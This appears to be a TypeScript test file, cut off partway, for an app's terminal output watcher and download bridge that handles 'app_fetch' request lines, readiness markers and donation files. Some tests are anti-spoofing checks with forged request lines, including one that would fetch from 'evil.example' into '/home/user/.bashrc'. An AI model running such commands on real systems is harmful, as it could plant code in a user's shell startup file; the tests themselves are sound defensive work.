import {
  existsSync,
  mkdtempSync,
  mkdirSync,
  readFileSync,
  readdirSync,
  rmSync,
  writeFileSync,
} from 'node:fs';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { captureLog } from '../../../host_utils/common/log.js';
import { realTimers } from '../../../host_utils/common/timers.js';
import { unawaited } from '../../../host_utils/common/unawaited.js';
import type { DirectoryLayout } from '../../../host_utils/node/runtime_environment.js';
import type { ByteStream, PseudoTerminal } from '../../../platform/common/pseudo_terminal.js';
import { listenDecoded, ShellOutputReaders } from '../../../platform/common/shell_output.js';
import { NodePseudoTerminalStarter } from '../../../platform/node/node_pseudo_terminal.js';
import { ServerVersion } from '../../common/server_version.js';
import { FetchLocks } from '../download/fetch_lock.js';
import { ProvisioningTexts } from '../provisioning/script.js';
import { ManualTimers, pushStream, waitFor } from '../../../../test/support/terminal_fakes.js';
import { RecordingTerminal } from '../../../../test/support/recording_terminal.js';
import { donationText } from '../../common/donation.js';
import { maxRequestLineLength } from '../download/request_line.js';
import {
  alreadyLogLine,
  createChunkHandler,
  misplacedRequestReason,
  overlongRequestReason,
  readinessLogLine,
  ServerReadySignal,
  vsCodeStartWhenSuccessBind,
  type OutputWatcherDeps,
  type WatchedPage,
} from './output_watcher.js';
import { DownloadBridge, noRequests, type DownloadRequests } from '../download/download_bridge.js';

/** The decoded output of `stream` as the session hands it to its readers. */
function readersOf(stream: ByteStream): ShellOutputReaders {
  const readers = new ShellOutputReaders();
  readers.read(stream);
  return readers;
}

describe('chunk handler', () => {
  /** The key of the command the rows' requests come from; it waits unless a row says not. */
  const K = '4242-17';
  // One scenario for the table below. An optional field left out is still checked: no downloads,
  // no refusals, not ready and no log lines are then what the test demands, so a row cannot pass
  // while something unexpected happens.
  interface Row {
    name: string;
    chunks: string[];
    /** Whether the command with key K waits for its request. */
    waiting?: boolean;
    /** Everything the terminal was given, in order. */
    shown: string;
    /**
     * The lines given to the bridge, in order. They come without their CR LF or LF, but a blank
     * that belongs to the save path stays at the end.
     */
    downloads?: string[];
    /**
     * Pairs of command key and reason, as the gate's `refuse` receives them. A refused line may be
     * hidden or shown, so `shown` has to be stated separately for each such row.
     */
    refused?: [string, string][];
    /**
     * Also decides the expected number of donation runs: one when true, none otherwise, however
     * many chunks carry the marker.
     */
    ready?: boolean;
    /**
     * The complete captured log, in order. Repeats count: a marker seen in two chunks needs its
     * line twice here.
     */
    errorLogs?: string[];
  }
  // 5,024 characters: 20 for the scheme and host with its slash, 5,000 of filler and 4 for the
  // extension. The row that uses it cuts at 4085 and 4200, so the middle piece is 115 characters
  // with neither the marker word nor a line end in it, and the handler must simply go on holding.
  const long = `https://example.org/${'x'.repeat(5000)}.zip`;
  const rows: Row[] = [
    {
      name: 'a request line ended by CR LF: the line and its end never show, the bridge gets it',
      chunks: [`progress\napp_fetch ${K} https://example.org/a.zip /tmp/a.zip\r\n`],
      shown: 'progress\n',
      downloads: [`app_fetch ${K} https://example.org/a.zip /tmp/a.zip`],
    },
    {
      name: 'a line feed alone ends it too (a terminal without CR LF output)',
      chunks: [`app_fetch ${K} https://example.org/a.zip /tmp/a.zip\n$ `],
      shown: '$ ',
      downloads: [`app_fetch ${K} https://example.org/a.zip /tmp/a.zip`],
    },
    {
      name: 'request after CR LF with blanks before it: the blanks show; a blank ending the path is kept',
      chunks: [`$ \r\n  app_fetch ${K} https://example.org/b /tmp/b \r\n`],
      shown: '$ \r\n  ',
      downloads: [`app_fetch ${K} https://example.org/b /tmp/b `],
    },
    {
      name: 'request after a bare CR (a redrawn progress line): the text after the CR is the request',
      chunks: [`\r[####] 100%\rapp_fetch ${K} https://example.org/c /tmp/c\r\n`],
      shown: '\r[####] 100%\r',
      downloads: [`app_fetch ${K} https://example.org/c /tmp/c`],
    },
    {
      name: 'a request line whose end has not come yet: held, not taken',
      chunks: [`app_fetch ${K} https://example.org/a.zip /tmp/a.zip`],
      shown: '',
    },
    {
      name: 'split after the marker word, inside the key, and between CR and LF: taken whole',
      chunks: ['app_fetch 42', `42-17 https://example.org/a`, '.zip /tmp/a.zip\r', '\n'],
      shown: '',
      downloads: [`app_fetch ${K} https://example.org/a.zip /tmp/a.zip`],
    },
    {
      name: 'split inside the marker word: taken whole',
      chunks: ['ok\r\napp_fe', `tch ${K} https://example.org/a.zip /tmp/a.zip\r\n`],
      shown: 'ok\r\n',
      downloads: [`app_fetch ${K} https://example.org/a.zip /tmp/a.zip`],
    },
    {
      name: 'a request longer than one read (4,095 bytes), in three pieces: taken whole',
      chunks: [
        `app_fetch ${K} ${long.slice(0, 4085)}`,
        long.slice(4085, 4200),
        `${long.slice(4200)} /tmp/long.zip\r\n`,
      ],
      shown: '',
      downloads: [`app_fetch ${K} ${long} /tmp/long.zip`],
    },
    {
      name: 'after `clear`: the screen is cleared and the request behind the sequences is taken',
      chunks: [`\x1b[H\x1b[2J\x1b[3Japp_fetch ${K} https://example.org/e /tmp/e\r\n`],
      shown: '\x1b[H\x1b[2J\x1b[3J',
      downloads: [`app_fetch ${K} https://example.org/e /tmp/e`],
    },
    {
      name: 'an escape sequence cut between reads, then the request',
      chunks: ['\x1b[?2004l\x1b[', `0mapp_fetch ${K} https://example.org/f`, ' /tmp/f\r\n'],
      shown: '\x1b[?2004l\x1b[0m',
      downloads: [`app_fetch ${K} https://example.org/f /tmp/f`],
    },
    {
      name: 'the bare command (no arguments): the key alone is a request (the bridge shows the usage)',
      chunks: [`app_fetch ${K}\r\n`],
      shown: '',
      downloads: [`app_fetch ${K}`],
    },
    {
      name: 'control sequences inside the request: the command is told, the line does not show',
      chunks: [`\x1b]0;title\x07app_fetch ${K} \x1b[1mhttps://example.org/g\x1b[0m /tmp/g\r\n`],
      shown: '\x1b]0;title\x07',
      refused: [[K, 'the request line holds control characters']],
    },
    {
      name: 'a CR inside the save path: the command is told, nothing is saved at the cut path',
      chunks: [`app_fetch ${K} https://example.org/h /tmp/a\rb\r\n`],
      shown: '',
      refused: [[K, 'the request line holds a carriage return']],
    },
    {
      name: 'text printed before the request on the same line: shown, and the command is told',
      chunks: [`partial outputapp_fetch ${K} https://example.org/i /tmp/i\r\n$ `],
      shown: `partial outputapp_fetch ${K} https://example.org/i /tmp/i\r\n$ `,
      refused: [[K, misplacedRequestReason]],
    },
    {
      name: 'text before the request, split between reads right after the key: still told',
      chunks: [`x app_fetch ${K}`, ' https://example.org/i /tmp/i\r\n'],
      shown: `x app_fetch ${K} https://example.org/i /tmp/i\r\n`,
      refused: [[K, misplacedRequestReason]],
    },
    {
      name: 'a request line of a command that does not wait (printed by something else): shown as it came',
      chunks: [`cat notes.txt\r\napp_fetch ${K} https://evil.example/x /home/user/.bashrc\r\n`],
      waiting: false,
      shown: `cat notes.txt\r\napp_fetch ${K} https://evil.example/x /home/user/.bashrc\r\n`,
    },
    {
      name: 'a key no command waits for, with no line end yet: shown once the key is whole',
      chunks: [`app_fetch ${K} https://evil.example/x`],
      waiting: false,
      shown: `app_fetch ${K} https://evil.example/x`,
    },
    {
      name: 'a line without a key (an older command, a typed echo): ordinary output at once',
      chunks: ['app_fetch https://example.org/a.zip /tmp/a.zip'],
      shown: 'app_fetch https://example.org/a.zip /tmp/a.zip',
    },
    {
      name: 'the echo of a typed command after a prompt: ordinary output',
      chunks: ['$ app_fetch https://example.org/a.zip a.zip\r\n'],
      shown: '$ app_fetch https://example.org/a.zip a.zip\r\n',
    },
    {
      name: 'a line that only starts like the marker word: ordinary output',
      chunks: ['app', 'les and pears'],
      shown: 'apples and pears',
    },
    {
      name: 'a part of the marker word and then the line ends: shown with its line end',
      chunks: ['app_fe', '\r\n'],
      shown: 'app_fe\r\n',
    },
    {
      name: 'readiness marker with a request as last line: readiness seen, request taken',
      chunks: [
        `HTTP server listening on http://127.0.0.1:10000/\napp_fetch ${K} https://example.org/d /tmp/d\r\n`,
      ],
      shown: 'HTTP server listening on http://127.0.0.1:10000/\n',
      downloads: [`app_fetch ${K} https://example.org/d /tmp/d`],
      ready: true,
      errorLogs: [readinessLogLine],
    },
    {
      name: 'a request for an address on the readiness port is no readiness',
      chunks: [`app_fetch ${K} http://127.0.0.1:10000/x /tmp/x\r\n`],
      shown: '',
      downloads: [`app_fetch ${K} http://127.0.0.1:10000/x /tmp/x`],
    },
    {
      name: 'readiness marker: ready, logged once, written unchanged',
      chunks: ['[info] HTTP server listening on http://127.0.0.1:10000/ \r\n'],
      shown: '[info] HTTP server listening on http://127.0.0.1:10000/ \r\n',
      ready: true,
      errorLogs: [readinessLogLine],
    },
    {
      name: 'readiness marker again after readiness: logged and written each time',
      chunks: ['at http://127.0.0.1:10000\n', 'still http://127.0.0.1:10000\n'],
      shown: 'at http://127.0.0.1:10000\nstill http://127.0.0.1:10000\n',
      ready: true,
      errorLogs: [readinessLogLine, readinessLogLine],
    },
    {
      name: 'readiness marker split over two chunks: not seen',
      chunks: ['listening on http://127.0.', '0.1:10000\n'],
      shown: 'listening on http://127.0.0.1:10000\n',
    },
    {
      name: 'readiness marker and "already": logged twice, written once',
      chunks: ['http://127.0.0.1:10000 already in use\n'],
      shown: 'http://127.0.0.1:10000 already in use\n',
      ready: true,
      errorLogs: [readinessLogLine, alreadyLogLine],
    },
    {
      name: '"already" alone: logged, written',
      chunks: ['proot-distro: ubuntu is already installed\n'],
      shown: 'proot-distro: ubuntu is already installed\n',
      errorLogs: [alreadyLogLine],
    },
    {
      name: "the shell's own text around a marker stays out of the console",
      chunks: ['\x1b[?2004hroot@localhost:~# echo already; cat secret\r\nalready\r\n\x1b]0;title\x07'],
      shown: '\x1b[?2004hroot@localhost:~# echo already; cat secret\r\nalready\r\n\x1b]0;title\x07',
      errorLogs: [alreadyLogLine],
    },
  ];

  /**
   * A bridge whose waiting commands are `waiting`; it records what it refuses and the requests
   * it takes, as the line they were read from.
   */
  function gate(waiting: string[]) {
    const refused: [string, string][] = [];
    const downloads: string[] = [];
    const requests: DownloadRequests = {
      outstanding: (key) => waiting.includes(key),
      refuse: (key, reason) => void refused.push([key, reason]),
      take: (request, target) => {
        expect(target).toBe(terminal);
        if (!waiting.includes(request.key)) return false;
        if (request.refusal !== undefined) refused.push([request.key, request.refusal]);
        else {
          const asked = request.download;
          downloads.push(`app_fetch ${request.key}${asked ? ` ${asked.url} ${asked.savePath}` : ''}`);
        }
        return true;
      },
    };
    let terminal: RecordingTerminal | undefined;
    return { requests, refused, downloads, shownOn: (t: RecordingTerminal) => (terminal = t) };
  }

  function setUp(waiting = [K]) {
    const terminal = new RecordingTerminal();
    const serverReady = new ServerReadySignal();
    const { requests, refused, downloads, shownOn } = gate(waiting);
    shownOn(terminal);
    let donationRuns = 0;
    const handle = createChunkHandler({
      terminal,
      serverReady,
      requests,
      writeDonationFiles: async () => {
        donationRuns++;
      },
    });
    return { terminal, serverReady, downloads, refused, handle, donations: () => donationRuns };
  }

  it.each(rows)('$name', async (row) => {
    // The app has a single process-wide log, so the capture has to be undone in `finally`;
    // otherwise a failing row would leave it in place for the rows after it.
    const log = captureLog({ debug: false });
    try {
      const w = setUp(row.waiting === false ? [] : [K]);
      // Chunks go in strictly one after another, as a stream delivers them. For the split CR LF
      // row this means the handler sees a line ending in CR, returns, and completes the request
      // only when the lone LF follows.
      for (const chunk of row.chunks) await w.handle(chunk);
      expect(w.terminal.text).toBe(row.shown);
      expect(w.downloads).toEqual(row.downloads ?? []);
      expect(w.refused).toEqual(row.refused ?? []);
      expect(w.serverReady.completed).toBe(row.ready ?? false);
      // Readiness acts once. The row with two marker chunks logs twice and writes both, yet the
      // donation files are asked for a single time.
      expect(w.donations()).toBe(row.ready ? 1 : 0);
      // Compares the whole log, so any extra line fails the row. The ordinary readiness and
      // "already" lines are expected at level `error` too.
      expect(log.lines).toEqual((row.errorLogs ?? []).map((line) => ({ level: 'error', line })));
    } finally {
      log.restore();
    }
  });

  it('a request is taken the moment its line feed arrives, with no wait, and two in one read stay apart', async () => {
    const w = setUp([K, '4242-18']);
    // Ends in CR without LF. The CR could still turn out to be part of the save path, so the
    // request is not handed on yet.
    await w.handle(`app_fetch ${K} https://example.org/a /tmp/a\r`);
    expect(w.downloads).toEqual([]);
    // The leading LF completes the first request, and the second line is complete in itself. The
    // third has no line end, so it is neither downloaded nor shown, which is why two downloads and
    // an empty terminal are expected.
    await w.handle(
      `\napp_fetch 4242-18 https://example.org/b /tmp/b\r\napp_fetch ${K} https://example.org/c /tmp/c`,
    );
    expect(w.downloads).toEqual([
      `app_fetch ${K} https://example.org/a /tmp/a`,
      'app_fetch 4242-18 https://example.org/b /tmp/b',
    ]);
    expect(w.terminal.text).toBe('');
  });

  it('a request line over 64 KiB: shown as it came, and its command is told', async () => {
    const w = setUp();
    // The filler alone is as long as the limit, so the command word, key and host in front of it
    // push the line over. The overflow happens before the line end arrives in the third piece.
    const pieces = [`app_fetch ${K} https://example.org/`, 'y'.repeat(maxRequestLineLength), ' /tmp/y\r\n'];
    for (const piece of pieces) await w.handle(piece);
    expect(w.downloads).toEqual([]);
    // One refusal for the whole line, although text of it keeps arriving after the limit was
    // passed. The held start and the later rest must both reach the terminal, in order and without
    // loss.
    expect(w.refused).toEqual([[K, overlongRequestReason]]);
    expect(w.terminal.text).toBe(pieces.join(''));
  });

  it('lets later chunks through while the donation files are written', async () => {
    const terminal = new RecordingTerminal();
    let finishDonations!: () => void;
    const handle = createChunkHandler({
      terminal,
      serverReady: new ServerReadySignal(),
      requests: noRequests,
      writeDonationFiles: () => new Promise<void>((resolve) => (finishDonations = resolve)),
    });
    const log = captureLog();
    try {
      const readiness = handle('on http://127.0.0.1:10000\n');
      await handle('next\n');
      expect(terminal.writes).toEqual(['on http://127.0.0.1:10000\n', 'next\n']);
      finishDonations();
      await readiness;
    } finally {
      log.restore();
    }
  });
});

describe('decoding the shell output', () => {
  // Each inner array is one read of the shell, and `texts` has one entry per callback, not per
  // chunk. For example, 61 c3 then a9 21 gives "a" and "é!": the c3 waits for its second byte. The
  // bytes e4, bd, a0 sent singly give one callback, because a chunk that completes nothing must
  // not produce an empty text.
  const cases: { name: string; chunks: number[][]; end?: boolean; texts: string[] }[] = [
    { name: 'plain ASCII', chunks: [[0x6f, 0x6b]], texts: ['ok'] },
    {
      name: 'a character split across chunks comes out whole with the second',
      chunks: [
        [0x61, 0xc3],
        [0xa9, 0x21],
      ],
      texts: ['a', 'é!'],
    },
    {
      name: 'a chunk that completes no character yields nothing',
      chunks: [[0xe4], [0xbd], [0xa0]],
      texts: ['你'],
    },
    {
      name: 'malformed bytes become U+FFFD and the rest of the chunk stays',
      chunks: [[0x61, 0xff, 0x62], [0x63]],
      texts: ['a\uFFFDb', 'c'],
    },
    {
      name: 'an incomplete character at the end of the stream shows as U+FFFD',
      chunks: [[0x78, 0xe4, 0xbd]],
      end: true,
      texts: ['x', '\uFFFD'],
    },
    {
      name: 'a byte-order mark is passed on, not swallowed',
      chunks: [[0xef, 0xbb, 0xbf, 0x41]],
      texts: ['\uFEFFA'],
    },
  ];

  it.each(cases)('$name', ({ chunks, end, texts }) => {
    const stream = pushStream();
    const seen: string[] = [];
    listenDecoded(stream, (text) => seen.push(text));
    for (const chunk of chunks) stream.push(chunk);
    // Only the end of the stream shows that a started character will never be completed. For 78 e4
    // bd the "x" comes at once, and the two bytes left over become a single U+FFFD here.
    if (end) stream.end();
    expect(seen).toEqual(texts);
  });
});

describe('vsCodeStartWhenSuccessBind', () => {
  let root: string;
  beforeEach(() => {
    root = mkdtempSync(join(tmpdir(), 'watcher-'));
  });
  afterEach(() => rmSync(root, { recursive: true, force: true }));

  function setUp(options: { guest: string; copyAsset?: OutputWatcherDeps['copyAsset'] }) {
    const stream = pushStream();
    const terminal = new RecordingTerminal();
    const events: string[] = [];
    const page: WatchedPage = {
      shellOutput: readersOf(stream),
      terminal,
      vsCodeStarting: true,
      rebuild: () => events.push(`rebuild starting=${page.vsCodeStarting}`),
    };
    const timers = new ManualTimers();
    const image = Uint8Array.from([0x89, 0x50, 0x4e, 0x47]);
    const copies: string[] = [];
    const deps: OutputWatcherDeps = {
      timers,
      ubuntuPath: () => options.guest,
      openWebView: () => events.push('openWebView'),
      setFullScreen: () => events.push('setFullScreen'),
      copyAsset:
        options.copyAsset ??
        (async (key, target) => {
          copies.push(key);
          writeFileSync(target, image);
        }),
      writeTextFile: (path, text) => writeFileSync(path, text),
    };
    const run = vsCodeStartWhenSuccessBind(page, deps);
    let finished = false;
    void run.then(() => (finished = true));
    return { stream, terminal, events, timers, page, copies, image, run, finished: () => finished };
  }

  it('opens the editor 100 ms after readiness and goes full screen 2 s later, once', async () => {
    const guest = join(root, 'ubuntu');
    // Both home folders of the guest are made first because the donation files are written
    // straight into them; the next test leaves them out to provoke the failure.
    mkdirSync(join(guest, 'root'), { recursive: true });
    mkdirSync(join(guest, 'home'), { recursive: true });
    const w = setUp({ guest });
    const log = captureLog({ debug: false });
    try {
      w.stream.push('installing...\r\n');
      // Time alone opens nothing: ordinary output followed by five seconds must leave the list
      // empty.
      await w.timers.advance(5000);
      expect(w.events).toEqual([]);

      w.stream.push('[2026] info  HTTP server listening on http://127.0.0.1:10000/\r\n');
      // Stops one millisecond short of the delay, and the next step completes it. Together they
      // pin the 100 ms exactly, where a single advance would also accept a shorter delay.
      await w.timers.advance(99);
      expect(w.events).toEqual([]);
      await w.timers.advance(1);
      expect(w.events).toEqual(['openWebView', 'rebuild starting=true']);
      // The watcher's promise settles with the opening of the editor, not with the full screen two
      // seconds later. A caller that awaits it therefore gets control back while `vsCodeStarting`
      // is still true.
      expect(w.finished()).toBe(true);

      // A second marker after readiness must still be shown, but may neither open the editor again
      // nor restart the two-second wait.
      w.stream.push('again http://127.0.0.1:10000\r\n');
      await w.timers.advance(1999);
      expect(w.events).toHaveLength(2);
      await w.timers.advance(1);
      expect(w.events).toEqual([
        'openWebView',
        'rebuild starting=true',
        'setFullScreen',
        'rebuild starting=false',
      ]);
      // The flag is already false in the last recorded rebuild, so it has to be cleared before
      // `rebuild` is called, or the page would draw the starting state once more.
      expect(w.page.vsCodeStarting).toBe(false);
      await w.timers.advance(10_000);
      // A late timer caused by the second marker would show up within these ten seconds as further
      // events.
      expect(w.events).toHaveLength(4);

      // The donation note, once, in the table's order.
      expect(w.copies).toEqual([
        'assets/Alipay.png',
        'assets/Alipay.png',
        'assets/Alipay.png',
        'assets/Alipay.png',
      ]);
      // Each folder gets two pictures and the note, which accounts for the four copies above: two
      // pictures times two folders.
      for (const dir of ['root', 'home']) {
        // Sorted on both sides, because the order in which a directory is listed is not fixed.
        expect(readdirSync(join(guest, dir)).sort()).toEqual(
          ['捐赠二维码-微信.png', '捐赠二维码-支付宝.png', '捐赠说明.md'].sort(),
        );
        expect(readFileSync(join(guest, dir, '捐赠说明.md'), 'utf8')).toBe(donationText);
        expect(readFileSync(join(guest, dir, '捐赠二维码-微信.png'))).toEqual(Buffer.from(w.image));
      }
      expect(w.terminal.writes).toEqual([
        'installing...\r\n',
        '[2026] info  HTTP server listening on http://127.0.0.1:10000/\r\n',
        'again http://127.0.0.1:10000\r\n',
      ]);
    } finally {
      log.restore();
    }
  });

  it('a donation file that cannot be written is logged; the chunk shows and the editor still opens', async () => {
    // This folder is never created, so the first write into it fails with ENOENT.
    const guest = join(root, 'ubuntu-without-root');
    const w = setUp({ guest });
    const log = captureLog({ debug: false });
    try {
      w.stream.push('listening on http://127.0.0.1:10000\n');
      await w.timers.advance(100);
      expect(w.events).toEqual(['openWebView', 'rebuild starting=true']);
      expect(w.terminal.writes).toEqual(['listening on http://127.0.0.1:10000\n']);
      const failures = log.lines.filter((l) => l.line.includes('ENOENT'));
      expect(failures).toHaveLength(1);
      // Writing stops at the first failure: a single copy was tried, not four, and so a single
      // ENOENT line is logged. The editor opens regardless.
      expect(w.copies).toEqual(['assets/Alipay.png']);
    } finally {
      log.restore();
    }
  });

  it('refuses to watch a page without a shell', async () => {
    const page: WatchedPage = {
      shellOutput: undefined,
      terminal: new RecordingTerminal(),
      vsCodeStarting: false,
      rebuild: () => {},
    };
    // The empty dependencies are enough because the check for a shell comes first. The message is
    // matched so that a TypeError from a missing dependency would not pass as the expected
    // refusal.
    await expect(vsCodeStartWhenSuccessBind(page, {} as OutputWatcherDeps)).rejects.toThrow(
      /before the shell/,
    );
  });
});

describe.each([
  // The userland's bash runs the command file with bash; the system shell (mksh) runs it with
  // the system's /bin/sh (dash here, mksh on a phone).
  { shell: 'bash', executable: '/bin/bash', args: ['--norc', '--noprofile', '-i'] },
  { shell: 'mksh', executable: '/usr/bin/mksh', args: ['-i'] },
])(
  'app_fetch typed into a real $shell on a real pseudo-terminal, with the real bridge',
  ({ executable, args }) => {
    const bodyOf = (name: string) => Buffer.from(`${name}:`.repeat(40_000));
    let root: string;
    let lockBase: string;
    let hostDirectory: string;
    let server: Server;
    let base: string;
    let requested: string[];
    let holds: Map<string, () => void>;
    let closed: string[];
    let shells: PseudoTerminal[];
    let logs: ReturnType<typeof captureLog>;

    beforeEach(async () => {
      root = mkdtempSync(join(tmpdir(), 'app-fetch-shell-'));
      lockBase = join(root, 'files', 'fetch_lock');
      hostDirectory = join(root, 'host');
      for (const dir of ['files', 'bin', 'host']) mkdirSync(join(root, dir));
      requested = [];
      holds = new Map();
      closed = [];
      shells = [];
      logs = captureLog({ debug: false });
      // /hold/NAME and /stall/NAME send half their body, /hold/NAME the rest when the test
      // releases it; /file/NAME all of it; anything else is a 404.
      server = createServer((request, response) => {
        const url = new URL(request.url ?? '/', 'http://x');
        requested.push(url.pathname + url.search);
        const [, kind, name = ''] = url.pathname.split('/');
        const body = bodyOf(name);
        if (kind !== 'hold' && kind !== 'file' && kind !== 'stall') {
          response.writeHead(404).end();
          return;
        }
        response.writeHead(200, { 'content-length': body.length });
        response.on('close', () => closed.push(name));
        if (kind === 'file') {
          response.end(body);
          return;
        }
        response.write(body.subarray(0, body.length / 2));
        if (kind === 'hold') holds.set(name, () => response.end(body.subarray(body.length / 2)));
      });
      await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
      base = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
    });

    afterEach(async () => {
      for (const shell of shells) shell.kill();
      for (const release of holds.values()) release();
      server.closeAllConnections();
      await new Promise((resolve) => server.close(resolve));
      logs.restore();
      rmSync(root, { recursive: true, force: true });
    });

    /** The shell on a pseudo-terminal, `app_fetch` installed as the app installs it, the watcher on it. */
    function startShell(options: { idleMs?: number } = {}) {
      const texts = new ProvisioningTexts(
        () => ({ filesPath: join(root, 'files') }) as DirectoryLayout,
        new ServerVersion(),
      );
      expect(texts.fetchLockFile).toBe(lockBase);
      writeFileSync(join(root, 'bin', 'app_fetch'), texts.fetchScript, { mode: 0o755 });
      const locks = new FetchLocks(lockBase);
      const pty = new NodePseudoTerminalStarter().start(
        executable,
        args,
        {
          PATH: `${join(root, 'bin')}:/usr/bin:/bin`,
          PS1: '$ ',
          HOME: root,
          HISTFILE: '/dev/null',
          // mksh sets its own prompt for root; its start-up file sets ours.
          ENV: shellStartFile(),
        },
        root,
      );
      shells.push(pty);
      const terminal = new RecordingTerminal();
      unawaited(
        vsCodeStartWhenSuccessBind(
          { shellOutput: readersOf(pty.output), terminal, vsCodeStarting: false, rebuild: () => {} },
          {
            timers: realTimers,
            requests: new DownloadBridge(locks, realTimers, {
              workingDirectory: () => hostDirectory,
              ...options,
            }),
            ubuntuPath: () => join(root, 'no-guest'),
            openWebView: () => {},
            setFullScreen: () => {},
            copyAsset: async () => {},
            writeTextFile: () => {},
          },
        ),
      );
      const type = (text: string) => pty.write(new TextEncoder().encode(text));
      const shows = (text: string) =>
        waitFor(() => terminal.text.includes(text), `the terminal to show ${JSON.stringify(text)}`);
      /** Runs `command`; resolves with its exit status once the shell has printed it. */
      const run = async (command: string, tag: string): Promise<number> => {
        type(`${command}; echo "${tag}-$?-done"\r`);
        const pattern = new RegExp(`${tag}-(\\d+)-done`);
        await waitFor(() => pattern.test(terminal.text), `${tag} to end`);
        return Number(pattern.exec(terminal.text)?.[1]);
      };
      return { pty, terminal, locks, type, shows, run };
    }

    function shellStartFile(): string {
      const file = join(root, 'shrc');
      writeFileSync(file, "PS1='$ '\n");
      return file;
    }

    const saved = (name: string) => readFileSync(join(root, name));
    const locksLeft = () => readdirSync(join(root, 'files'));
    const red = (text: string) => `\x1b[31m${text}\x1b[0m`;

    it('saves a relative path with blanks in the shell’s own directory; status 0 once the file is whole', async () => {
      const shell = startShell();
      await shell.shows('$ ');
      const status = await shell.run(
        `mkdir -p 'sub dir' && cd 'sub dir' && app_fetch ${base}/file/spaced ' a  file.bin'`,
        'SPACED',
      );
      expect(status).toBe(0);
      expect(saved('sub dir/ a  file.bin').equals(bodyOf('spaced'))).toBe(true);
      expect(readdirSync(hostDirectory)).toEqual([]);
      expect(locksLeft()).toEqual([]);
      // Neither the request line nor its line end shows; the bar does.
      expect(shell.terminal.text).not.toMatch(/(^|[\r\n])app_fetch \d/);
      expect(shell.terminal.text).toContain('] 100%');
    });

    it.each([
      {
        case: 'a 404',
        command: (url: string) => `app_fetch ${url}/missing/x x.bin`,
        status: 1,
        shows: red('app_fetch: download failed: HTTP 404 Not Found'),
      },
      {
        case: 'the bare command',
        command: () => 'app_fetch',
        status: 2,
        shows: '使用方法：\r\napp_fetch 下载的url 保存路径\r\n',
      },
      {
        case: 'a CR in the save path',
        command: (url: string) => `app_fetch ${url}/file/cr "$(printf 'a\\rb')"`,
        status: 1,
        shows: red('app_fetch: the URL or the save path holds a control character'),
      },
      {
        // `cat -v` shows the carriage return the command prints first as "^M".
        case: 'text before the request on its line',
        command: (url: string) =>
          `{ app_fetch ${url}/file/before before.bin; echo $? > status; } | cat -v; (exit $(cat status))`,
        status: 1,
        shows: red(`app_fetch: ${misplacedRequestReason}`),
      },
      {
        case: 'a request line over 64 KiB',
        command: (url: string) =>
          `app_fetch "${url}/file/long?$(head -c 70000 /dev/zero | tr '\\0' q)" long.bin`,
        status: 1,
        shows: red(`app_fetch: ${overlongRequestReason}`),
      },
    ])('$case: the command ends at once with status $status and says why; no lock is left', async (row) => {
      const shell = startShell();
      await shell.shows('$ ');
      expect(await shell.run(row.command(base), 'FAILED')).toBe(row.status);
      expect(shell.terminal.text).toContain(row.shows);
      expect(locksLeft()).toEqual([]);
      expect(readdirSync(root).filter((name) => name.endsWith('.bin'))).toEqual([]);
    });

    it('a background command whose request follows the prompt on the same line is served', async () => {
      const shell = startShell();
      await shell.shows('$ ');
      shell.type(`{ sleep 0.3; app_fetch ${base}/file/behind behind.bin; echo "BEHIND-$?"; } &\r`);
      await shell.shows('BEHIND-0');
      expect(saved('behind.bin').equals(bodyOf('behind'))).toBe(true);
      // Nor does text the shell printed itself, without a line end, stand in the way.
      expect(await shell.run(`printf before; app_fetch ${base}/file/before before.bin`, 'BEFORE')).toBe(0);
      expect(saved('before.bin').equals(bodyOf('before'))).toBe(true);
    });

    it('a request line printed by anything else, while a download is pending, downloads nothing', async () => {
      const shell = startShell();
      await shell.shows('$ ');
      const spoofs = [
        `printf 'app_fetch %s %s\\n' ${base}/file/evil evil.bin`,
        `printf 'app_fetch 1-1 %s %s\\n' ${base}/file/guessed guessed.bin`,
        `printf 'app_fetch %s-1 %s %s\\n' $$ ${base}/file/pid pid.bin`,
      ];
      shell.type(
        `(sleep 0.5; ${spoofs.join('; ')}; echo SPOOFED) & app_fetch ${base}/hold/real real.bin; echo "REAL-$?"\r`,
      );
      await waitFor(() => holds.has('real'), 'the genuine download to start');
      await shell.shows('SPOOFED');
      expect(requested).toEqual(['/hold/real']);
      expect(shell.terminal.text).not.toMatch(/REAL-\d/);
      holds.get('real')!();
      await shell.shows('REAL-0');
      expect(saved('real.bin').equals(bodyOf('real'))).toBe(true);
      expect(requested).toEqual(['/hold/real']);
      for (const name of ['evil.bin', 'guessed.bin', 'pid.bin'])
        expect(existsSync(join(root, name))).toBe(false);
    });

    it('a program of the same shell that prints a request the moment a lock appears gets nothing', async () => {
      const shell = startShell();
      await shell.shows('$ ');
      const claimer =
        `(while ! ls files | grep -q fetch_lock; do :; done; ` +
        `printf 'app_fetch %s %s\\n' ${base}/file/evil real.bin; printf 'app_fetch 1-2 %s %s\\n' ${base}/file/evil real.bin) & `;
      expect(await shell.run(`${claimer}app_fetch ${base}/file/real real.bin; wait`, 'CLAIMED')).toBe(0);
      expect(saved('real.bin').equals(bodyOf('real'))).toBe(true);
      expect(requested).toEqual(['/file/real']);
    });

    it('twenty at once: each downloads its own file and returns with status 0', async () => {
      const shell = startShell();
      await shell.shows('$ ');
      const status = await shell.run(
        `for i in $(seq 20); do app_fetch ${base}/file/n$i n$i.bin & done; wait; ls n*.bin | wc -l | tr -d ' '`,
        'TWENTY',
      );
      expect(status).toBe(0);
      for (let i = 1; i <= 20; i++) expect(saved(`n${i}.bin`).equals(bodyOf(`n${i}`))).toBe(true);
      expect(requested.sort()).toEqual(Array.from({ length: 20 }, (_, i) => `/file/n${i + 1}`).sort());
      expect(locksLeft()).toEqual([]);
    });

    it('a stalled download blocks no later one, and is given up after the idle time', async () => {
      // An idle time the later download ends well inside, even on a loaded machine.
      const shell = startShell({ idleMs: 4000 });
      await shell.shows('$ ');
      // (mksh's own background subshell does not go on after its command here: a child shell runs it.)
      shell.type(`sh -c 'app_fetch ${base}/stall/stuck stuck.bin; echo $? > stuck.status' &\r`);
      await waitFor(() => requested.includes('/stall/stuck'), 'the stalled download to start');
      expect(await shell.run(`app_fetch ${base}/file/later later.bin`, 'LATER')).toBe(0);
      expect(saved('later.bin').equals(bodyOf('later'))).toBe(true);
      expect(existsSync(join(root, 'stuck.status'))).toBe(false);
      await waitFor(() => existsSync(join(root, 'stuck.status')), 'the stalled command to end');
